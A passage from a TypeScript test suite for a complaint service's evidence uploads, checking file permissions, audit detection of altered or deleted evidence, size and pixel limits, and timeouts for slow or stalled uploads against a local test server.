      assert.deepEqual(await storedEverywhere(), before);
    });

    test('stored files are private and the audit finds one replaced or deleted', async () => {
      const complaintId = await fileComplaint(app, owner);
      const png = await pngWithText();
      // Entry #1 of the timeline precedes these uploads, so they become #2, #3 and #4 in this
      // order. The messages expected below name those numbers.
      const kept = await upload(app, owner, complaintId, { bytes: png, filename: 'kept.png' });
      const swapped = await upload(app, owner, complaintId, { bytes: png, filename: 'swap.png' });
      const gone = await upload(app, owner, complaintId, { bytes: png, filename: 'gone.png' });
      const handle = await openDatabase(database.url);
      const chain = createChainKey(TEST_AUDIT_KEY);
      const store = evidenceStoreFor(handle.dialect, uploadDir);
      const env = { DATABASE_URL: database.url, AUDIT_KEY: TEST_AUDIT_KEY, UPLOAD_DIR: uploadDir };
      try {
        // A first audit without findings ties the later problems to the changes made in between.
        assert.deepEqual((await auditTimelines(handle.db, chain, { store })).problems, []);
        const outDir = join(uploadDir, '..', 'export');
        const exported = runServerCommand(
          ['staff', 'documents', '--complaint', complaintId, '--out', outDir],
          env,
        );
        assert.equal(exported.status, 0, exported.stderr);
        assert.match(exported.stdout, new RegExp(`${kept.id}  image/png .* "kept\\.png"`));
        const copy = await readFile(join(outDir, `${kept.id}.png`));
        const served = (
          await download(app, owner, `/complaints/${complaintId}/documents/${kept.id}`)
        ).rawPayload;
        assert.deepEqual(copy, served);

        // On SQLite the contents are files in the upload folder, named by document id; on the
        // other dialect they are rows in document_contents. Each branch therefore alters one
        // document and deletes another in its own way.
        if (handle.dialect === 'sqlite') {
          // The mask strips the file type bits from the mode and leaves the permissions: access
          // for the owner alone.
          assert.equal((await stat(uploadDir)).mode & 0o777, 0o700);
          assert.equal((await stat(join(uploadDir, kept.id))).mode & 0o777, 0o600);
          // One byte added to otherwise correct contents is enough to change the hash.
          await writeFile(join(uploadDir, swapped.id), Buffer.concat([served, Buffer.from('x')]));
          await rm(join(uploadDir, gone.id));
        } else {
          await handle.db
            .updateTable('document_contents')
            .set({ data: Buffer.from('another picture') })
            .where('document_id', '=', swapped.id)
            .where('part', '=', 0)
            .execute();
          await handle.db
            .deleteFrom('document_contents')
            .where('document_id', '=', gone.id)
            .execute();
        }
        const problems = (await auditTimelines(handle.db, chain, { store })).problems.map(
          (p) => p.problem,
        );
        // Both sides are sorted because the order in which the audit reports the documents is not
        // what is being tested.
        assert.deepEqual(
          problems.sort(),
          [
            `document ${gone.id} file missing: entry #4 added it`,
            `document ${swapped.id} file replaced: it does not match the hash entry #3 sealed`,
          ].sort(),
        );
        const cli = runServerCommand(['audit'], env);
        assert.equal(cli.status, 1);
        assert.match(cli.stdout, new RegExp(`document ${swapped.id} file replaced`));

        // A document row taken out by hand is named too, by the entry that added it.
        await handle.db.deleteFrom('documents').where('id', '=', kept.id).execute();
        const after = (await auditTimelines(handle.db, chain, { store })).problems.map(
          (p) => p.problem,
        );
        // The two earlier problems are still reported, so this looks for one more line and does
        // not compare the whole list.
        assert.ok(after.includes(`document ${kept.id} removed: entry #2 added it`), String(after));
      } finally {
        await handle.close();
      }
    });
  });

  describe(`evidence limits per complaint (${target.name})`, () => {
    let database: TestDatabase;
    let app: FastifyInstance;
    let strict: FastifyInstance;
    before(async () => {
      database = await target.create();
      // Two apps share one database but have one lowered limit each, so the size test cannot trip
      // over the pixel limit, nor the other way round.
      app = await testApp(database.url, { evidenceLimits: { bytesPerComplaint: 8_000 } });
      strict = await testApp(database.url, { evidenceLimits: { imagePixels: 1_000 } });
    });
    after(async () => {
      await app.close();
      await strict.close();
      await database.drop();
    });

    test('an image past the pixel limit is refused with 413 before it is decoded', async () => {
      const owner = await signUp(strict);
      const complaintId = await fileComplaint(strict, owner);
      const square = (side: number) =>
        sharp({ create: { width: side, height: side, channels: 3, background: 'gray' } });
      // The limit is 1,000 pixels: 32 × 32 = 1,024 and 48 × 32 = 1,536 are over it, 31 × 31 = 961
      // is under. The PNG on either side of the limit shows that the count decides, not the kind
      // of file.
      const cases: readonly [string, Buffer, number][] = [
        ['a PNG of 1,024 pixels', await square(32).png().toBuffer(), 413],
        ['a JPEG of 1,024 pixels', await square(32).jpeg().toBuffer(), 413],
        ['a HEIC of 1,536 pixels', await readFile(HEIC_PHOTO), 413],
        ['a PNG of 961 pixels', await square(31).png().toBuffer(), 200],
      ];
      for (const [name, bytes, status] of cases) {
        const sent = await upload(strict, owner, complaintId, { bytes });
        assert.equal(sent.status, status, `${name}: ${sent.message}`);
        // The message gives the limit in megapixels: 1,000 / 1,000,000 = 0.001.
        if (status === 413) assert.match(sent.message, /at most 0\.001 megapixels/, name);
      }
      assert.equal((await documentsOf(strict, owner, complaintId)).length, 1);
    });

    test('past the bytes a complaint may hold the next file is refused with 413', async () => {
      const owner = await signUp(app);
      const complaintId = await fileComplaint(app, owner);
      // Noise does not compress: each stored copy is over 4,800 bytes, two are past 8,000.
      const noise = await sharp(randomBytes(40 * 40 * 3), {
        raw: { width: 40, height: 40, channels: 3 },
      })
        .png()
        .toBuffer();
      const first = await upload(app, owner, complaintId, { bytes: noise });
      assert.equal(first.status, 200, first.message);
      const second = await upload(app, owner, complaintId, { bytes: noise });
      assert.equal(second.status, 413);
      // The 8,000 bytes are shown in units of 1,024: 7.8125, cut to 7.8.
      assert.match(second.message, /at most 7\.8 KB of evidence/);
      assert.equal((await documentsOf(app, owner, complaintId)).length, 1);
    });
  });
}

// The limits and the pacing of the cases depend on each other. Gaps of 100 ms stay under the 500
// ms idle limit, and ten of them outlast the 400 ms cap yet end before the 2,500 ms deadline.
// Changing one number means checking the others again.
describe('slow uploads (sqlite)', () => {
  // Small stand-ins for the real settings, so the clocks run out within a test.
  const serverLimits = {
    requestTimeoutMs: 400,
    headersTimeoutMs: 200,
    uploadTimeoutMs: 2_500,
    uploadIdleTimeoutMs: 500,
  };
  const sqlite = databaseTargets().find((t) => t.name === 'sqlite');
  let database: TestDatabase;
  let uploadDir: string;
  let app: FastifyInstance;
  let address: string;
  let owner: SignedIn;
  before(async () => {
    if (sqlite === undefined) throw new Error('no SQLite target');
    database = await sqlite.create();
    uploadDir = join(await mkdtemp(join(tmpdir(), 'evidence-slow-')), 'uploads');
    app = await testApp(database.url, { uploadDir, serverLimits });
    address = await app.listen({ port: 0, host: '127.0.0.1' });
    owner = await signUp(app);
  });
  after(async () => {
    await app.close();
    await database.drop();
    await rm(join(uploadDir, '..'), { recursive: true, force: true });
  });

  const sleep = (ms: number) => new Promise((resolve) => setTimeout(resolve, ms));

  /** Sends the head at once, then `body` in slices of `slice` bytes `gapMs` apart. */
  async function trickle(
    head: string,
    body: Buffer,
    { slice, gapMs, stopAfter }: { slice: number; gapMs: number; stopAfter?: number },
  ) {
    const socket = await openSocket(address);
    let text = '';
    let closed = false;
    socket.setEncoding('utf8');
    socket.on('data', (chunk: string) => {
      text += chunk;
    });
    socket.on('error', () => {});
    // Listens before anything is written, so a close during the sending is noticed. The flag also
    // ends the loop, which would otherwise go on writing to a closed socket.
    const ended = new Promise<void>((resolve) =>
      socket.once('close', () => {
        closed = true;
        resolve();
      }),
    );
    const started = Date.now();
    socket.write(head);
    // Sending stops as soon as any reply arrives. With stopAfter the loop ends early but leaves
    // the connection open, so the server sees a sender that has gone silent.
    for (let at = 0, n = 0; at < body.length && !closed && text === ''; at += slice, n += 1) {
      if (stopAfter !== undefined && n === stopAfter) break;
      socket.write(body.subarray(at, at + slice));
      await sleep(gapMs);
    }
    // Normally the server closes the connection. The ten seconds bound the wait if it does not,
    // and closed then stays false for the caller to see.
    await Promise.race([ended, sleep(10_000)]);
    socket.destroy();
    return { text, closed, tookMs: Date.now() - started };
  }

  // The head announces the full length even when less will follow, so the server keeps waiting.
  // "Connection: close" makes it hang up after the answer, which ends the wait in trickle.
  const uploadHead = (complaintId: string, type: string, length: number) =>
    `POST /complaints/${complaintId}/documents HTTP/1.1\r\nHost: a\r\n` +
    `Authorization: Bearer ${owner.token}\r\nContent-Type: ${type}\r\n` +
    `Content-Length: ${length}\r\nConnection: close\r\n\r\n`;

  test('an upload gets its own deadline and an idle limit; other bodies keep the usual cap', async () => {
    const complaintId = await fileComplaint(app, owner);
    const small = await multipart({ bytes: await pngWithText(), filename: 'slow.png' });
    const large = await multipart({ bytes: Buffer.alloc(MIB), filename: 'endless.png' });
    const json = Buffer.from(JSON.stringify({ email: 'slow.sender@example.org' }));
    // At 200 bytes every 100 ms, the 1 MiB body would need almost nine minutes, so the deadline
    // must end it. The silent sender stops after 3 × 40 = 120 bytes, and its 500 ms idle limit
    // appears in the answer as 0.5 s.
    const cases: readonly [string, string, Buffer, Parameters<typeof trickle>[2], RegExp][] = [
      [
        'an upload slower than the usual cap, never silent for long',
        uploadHead(complaintId, small.contentType, small.body.length),
        small.body,
        { slice: Math.ceil(small.body.length / 10), gapMs: 100 },
        /^HTTP\/1\.1 200 [\s\S]*"id"/,
      ],
      [
        'an upload that falls silent',
        uploadHead(complaintId, small.contentType, small.body.length),
        small.body,
        { slice: 40, gapMs: 50, stopAfter: 3 },
        /^HTTP\/1\.1 408 [\s\S]*No part of the upload arrived for 0\.5 s; nothing was stored/,
      ],
      [
        'an upload still arriving at its deadline',
        uploadHead(complaintId, large.contentType, large.body.length),
        large.body,
        { slice: 200, gapMs: 100 },
        /^HTTP\/1\.1 408 [\s\S]*did not arrive in time/,
      ],
      [
        'a JSON body as slow as the first upload',
        'POST /users/emailCheck HTTP/1.1\r\nHost: a\r\nContent-Type: application/json\r\n' +
          `Content-Length: ${json.length}\r\n\r\n`,
        json,
        { slice: Math.ceil(json.length / 10), gapMs: 100 },
        /^HTTP\/1\.1 408 [\s\S]*did not arrive in time/,
      ],
    ];
    const took: Record<string, number> = {};
    for (const [name, head, body, pace, answer] of cases) {
      const got = await trickle(head, body, pace);
      assert.match(got.text, answer, name);
      // After a 408 the rest of the body could still be on its way, so the connection cannot serve
      // another request and has to close.
      if (/^HTTP\/1\.1 408/.test(got.text)) assert.ok(got.closed, `${name}: connection closed`);
      took[name] = got.tookMs;
    }
    // The deadline, not the idle limit, ended the endless one; the usual cap ended the JSON.
    assert.ok((took['an upload still arriving at its deadline'] ?? 0) >= 2_400, String(took));
    // The bound leaves generous room above the 400 ms cap but stays under the upload deadline of
    // 2,500 ms.
    assert.ok((took['a JSON body as slow as the first upload'] ?? 0) < 2_000, String(took));
    const documents = await documentsOf(app, owner, complaintId);
    // Four requests were made, three of them uploads to this complaint, and the one that finished
    // in time is all that is stored.
    assert.deepEqual(
      documents.map((d) => d.name),
      ['slow.png'],
    );
    assert.deepEqual(await readdir(join(uploadDir, 'incoming')), []);
  });

  test('a stalled upload holds no one else up', async () => {
    const complaintId = await fileComplaint(app, owner);
    const { body, contentType } = await multipart({ bytes: await pngWithText() });
    // Not awaited here: the stalled upload has to stay open while the other person's requests run.
    const stalled = trickle(uploadHead(complaintId, contentType, body.length), body, {
      slice: 40,
      gapMs: 10,
      stopAfter: 1,
    });
    // Long enough for the first slice to go out, and well short of the 500 ms after which the idle
    // limit would end the stall.
    await sleep(100);
    // Meanwhile another person's requests, an upload among them, are served as usual.
    const other = await signUp(app);
    const theirs = await fileComplaint(app, other);
    const sent = await upload(app, other, theirs, { bytes: await pngWithText() });
    assert.equal(sent.status, 200, sent.message);
    // Awaited last, to confirm that the upload really was stalled and ended with the idle answer,
    // not by finishing.
    assert.match((await stalled).text, /^HTTP\/1\.1 408 /);
    assert.deepEqual(await documentsOf(app, owner, complaintId), []);
  });
});
